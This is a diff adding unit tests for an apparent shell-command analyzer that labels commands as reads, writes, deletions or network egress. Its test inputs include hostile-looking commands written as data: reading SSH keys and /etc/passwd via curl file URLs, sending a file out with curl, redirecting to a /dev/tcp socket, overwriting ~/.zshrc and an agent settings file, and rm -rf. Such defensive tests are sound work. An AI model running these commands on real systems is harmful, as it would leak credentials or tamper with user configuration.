@@ -714,6 +714,92 @@ TEST(HiddenCommands, AShellReadingItsCommandsFromStdinCannotBeRead) {
     });
 }
 
+// ---- Files and hosts named by options ---------------------------------------------------------
+
+TEST(NamedByOptions, ReaderOptionsThatNameAnOutputFileWriteIt) {
+    expect_readings({
+        {"sort -o ~/.zshrc data.txt", {"read /work/app/data.txt", "write /home/dev/.zshrc"}},
+        {"sort data.txt --output=out.txt", {"read /work/app/data.txt", "write /work/app/out.txt"}},
+        {"sort -nro out.txt data.txt", {"read /work/app/data.txt", "write /work/app/out.txt"}},
+        {"sort -oout.txt data.txt", {"read /work/app/data.txt", "write /work/app/out.txt"}},
+        {"sort -k 2 -t , data.txt", {"read /work/app/data.txt"}},
+        {"sort -o - data.txt", {"read /work/app/data.txt"}},
+        {"less -o log.txt app.log", {"read /work/app/app.log", "write /work/app/log.txt"}},
+        {"less --log-file=a.log -O b.log app.log",
+         {"read /work/app/app.log", "write /work/app/a.log", "write /work/app/b.log"}},
+        {"cat -n key.pem", {"read /work/app/key.pem"}},
+        {"tail -f app.log", {"read /work/app/app.log"}},
+    });
+}
+
+TEST(NamedByOptions, CurlAndWgetOptions) {
+    expect_readings({
+        {"curl -O https://h.example/a.tgz", {"read curl @h.example"}},
+        {"curl -sLO https://h.example/a", {"read curl @h.example"}},
+        {"curl -sSo out.txt https://h.example/f", {"read curl @h.example", "write /work/app/out.txt"}},
+        {"curl -oout.txt https://h.example/f", {"read curl @h.example", "write /work/app/out.txt"}},
+        {"curl -sd @f.json https://h.example", {"egress curl @h.example", "read /work/app/f.json"}},
+        {"curl -sXPOST https://h.example", {"egress curl @h.example"}},
+        {"wget -qO page.html https://h.example/p", {"read wget @h.example", "write /work/app/page.html"}},
+        {"wget -O page.html https://h.example/p", {"read wget @h.example", "write /work/app/page.html"}},
+        {"curl file:///home/u/.ssh/id_rsa", {"read /home/u/.ssh/id_rsa"}},
+        {"curl FILE://localhost/etc/my%20file", {"read /etc/my file"}},
+        {"curl --url=file:///etc/passwd", {"read /etc/passwd"}},
+        {"curl --url https://h.example/x", {"read curl @h.example"}},
+    });
+}
+
+TEST(NamedByOptions, RedirectionsAndStandardStreams) {
+    expect_readings({
+        {"make >& build.log", {"execute make", "write /work/app/build.log"}},
+        {"make >&2", {"execute make"}},
+        {"make 2>&1", {"execute make"}},
+        {"make >&-", {"execute make"}},
+        {"echo oops >/dev/fd/2", {"execute echo"}},
+        {"echo oops >/dev/fd/1", {"execute echo"}},
+        {"echo oops >/dev/fd/5", {"execute echo", "write /dev/fd/5"}},
+    });
+    // ">&" to a device socket is read as ">" is.
+    EXPECT_EQ(briefly(walk("cat f >& /dev/tcp/h.example/443")), briefly(walk("cat f > /dev/tcp/h.example/443")));
+}
+
+TEST(NamedByOptions, ASymbolicLinkReadsItsTargetAndWritesTheLink) {
+    expect_readings({
+        {"ln -s /usr/lib/libfoo.so libfoo.so", {"read /usr/lib/libfoo.so", "write /work/app/libfoo.so"}},
+        {"ln -sf /tmp/x.json ~/.claude/settings.json", {"read /tmp/x.json", "write /home/dev/.claude/settings.json"}},
+        {"ln -sfn ../shared current", {"read /work/shared", "write /work/app/current"}},
+        {"ln --symbolic a b dir", {"read /work/app/a", "read /work/app/b", "write /work/app/dir"}},
+        {"ln -s -t bin a b", {"read /work/app/a", "read /work/app/b", "write /work/app/bin"}},
+        {"ln -s /opt/tool/bin/", {"read /opt/tool/bin", "write /work/app/bin"}},
+        {"ln a b", {"write /work/app/a", "write /work/app/b"}},
+    });
+}
+
+TEST(NamedByOptions, KnownValuesWithBlanksAreReadWholeAndSplit) {
+    expect_readings({
+        {"x='.env leftover'; cat $x", {"read /work/app/.env leftover", "read /work/app/.env", "read /work/app/leftover"}},
+        {"f=\"My File.txt\"; cat \"$f\"", {"read /work/app/My File.txt", "read /work/app/My", "read /work/app/File.txt"}},
+        {"x='rm -rf'; $x build", {"execute rm -rf", "delete /work/app/build recursive"}},
+        {"x=; $x env", {"execute $x", "unresolved: the command name is built at runtime (variable, substitution or glob)"}},
+        {"IFS=/; x=cat/.env; $x",
+         {"execute $x", "unresolved: the command name is built at runtime (variable, substitution or glob)"}},
+        {"DIR=build; rm -rf $DIR", {"delete /work/app/build recursive"}},
+        // Assigned values are not split.
+        {"x='a b'; y=$x; export z=$x; rm $y",
+         {"execute export", "delete /work/app/a b", "delete /work/app/a", "delete /work/app/b"}},
+        {"IFS= read -r line; DIR=build; rm -rf $DIR", {"execute read", "delete /work/app/build recursive"}},
+    });
+    // Split readings share the loop-copy allowance; past it the reference stays for the readability test.
+    std::string line = "x='a b'";
+    for (std::size_t index = 0; index <= resources::MAX_LOOP_COPIES; ++index) line += "; rm $x";
+    const Strings got = briefly(walk(line));
+    ASSERT_GE(got.size(), 5u);
+    EXPECT_EQ(Strings(got.begin(), got.begin() + 3),
+              (Strings{"delete /work/app/a b", "delete /work/app/a", "delete /work/app/b"}));
+    EXPECT_EQ(Strings(got.end() - 2, got.end()),
+              (Strings{"delete /work/app/$x", "unresolved: rm is given an operand the parser cannot resolve ($VAR)"}));
+}
+
 TEST(ShellActionsWithDispatcher, EnvironmentDumpsFilteredDownstreamAreDropped) {
     const auto dumps = [](const Actions& actions) {
         std::size_t count = 0;
